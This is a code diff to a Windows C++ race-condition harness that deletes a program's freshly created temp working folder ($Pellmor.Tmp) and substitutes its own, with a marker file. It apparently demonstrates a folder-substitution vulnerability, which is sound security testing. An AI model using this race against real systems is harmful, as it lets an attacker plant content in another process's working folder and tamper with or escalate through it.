@@ -15,12 +15,13 @@
 //   The same three ways, once each in turn until one works, against FILE: shows
 //   that the attack works on a file nobody holds.
 // Usage: swapper.exe --folder TEMPDIR STOPFILE REPORT
-//   The folder substitution: until STOPFILE exists, watches TEMPDIR as fast as it
-//   can for a new folder $Pellmor*.Tmp and, the moment one appears, deletes it (a
-//   fresh folder is empty, and the user may delete an empty folder of the temp
-//   folder whatever its DACL), makes its own of that name and puts its marker
-//   racer.txt in it. REPORT gets "seen N replaced R". --folder-once FOLDER REPORT
-//   does the same once to FOLDER, which nobody holds: shows that it works.
+//   The folder substitution: until STOPFILE exists, tries as fast as it can to
+//   delete the working folder a run makes in TEMPDIR (a fresh folder is empty,
+//   and the user may delete an empty folder of the temp folder whatever its
+//   DACL) and, when that works, makes its own of that name with its marker
+//   racer.txt in it. REPORT gets "seen N replaced R" (N: names found made, R:
+//   replaced). --folder-once FOLDER REPORT does the same once to FOLDER, which
+//   nobody holds: shows that it works.
 #include <windows.h>
 
 #include <cstdio>
@@ -109,32 +110,36 @@ void ReportFolders(const char* path, long seen, long replaced) {
   std::fclose(out);
 }
 
-// Every folder $Pellmor*.Tmp of `temp` that has no marker is new: each is
-// attacked once.
+// The names a run takes first are known in advance: the racer tries, as fast as
+// it can, to delete each of them ($Pellmor.Tmp, $Pellmor-2.Tmp), which fails
+// until a run has made it and succeeds in the moment before the run holds it.
+// A name is attacked until that works or the folder is seen held (deleting it
+// fails for its sharing, or for the protection of an elevated run's DACL).
 int RaceForFolders(const char* temp, const char* stop, const char* report) {
-  char pattern[MAX_PATH];
-  std::snprintf(pattern, sizeof pattern, "%s\\$Pellmor*.Tmp", temp);
+  constexpr int kNames = 2;
+  char names[kNames][MAX_PATH];
+  std::snprintf(names[0], MAX_PATH, "%s\\$Pellmor.Tmp", temp);
+  std::snprintf(names[1], MAX_PATH, "%s\\$Pellmor-2.Tmp", temp);
+  bool settled[kNames] = {};
   long seen = 0, replaced = 0;
-  static char done[64][MAX_PATH];
-  int done_count = 0;
-  while (!Exists(stop)) {
-    WIN32_FIND_DATAA found;
-    HANDLE search = FindFirstFileA(pattern, &found);
-    if (search == INVALID_HANDLE_VALUE) {
-      Sleep(0);
-      continue;
+  for (long round = 0; !(round % 256 == 0 && Exists(stop)); ++round) {
+    for (int i = 0; i < kNames; ++i) {
+      if (settled[i]) continue;
+      if (RemoveDirectoryA(names[i])) {
+        ++seen;
+        settled[i] = true;
+        if (CreateDirectoryA(names[i], nullptr)) {
+          char marker[MAX_PATH + 16];
+          std::snprintf(marker, sizeof marker, "%s\\racer.txt", names[i]);
+          std::snprintf(g_payload, sizeof g_payload, "the racer's own");
+          g_payload_size = static_cast<DWORD>(std::strlen(g_payload));
+          if (WriteNew(marker, CREATE_NEW)) ++replaced;
+        }
+      } else if (GetLastError() != ERROR_FILE_NOT_FOUND && GetLastError() != ERROR_PATH_NOT_FOUND) {
+        ++seen;  // there, and held
+        settled[i] = true;
+      }
     }
-    do {
-      char folder[MAX_PATH];
-      std::snprintf(folder, sizeof folder, "%s\\%s", temp, found.cFileName);
-      bool old = false;
-      for (int i = 0; i < done_count && !old; ++i) old = !std::strcmp(done[i], folder);
-      if (old) continue;
-      ++seen;
-      if (Substitute(folder)) ++replaced;
-      if (done_count < 64) std::snprintf(done[done_count++], MAX_PATH, "%s", folder);
-    } while (FindNextFileA(search, &found));
-    FindClose(search);
   }
   ReportFolders(report, seen, replaced);
   return 0;
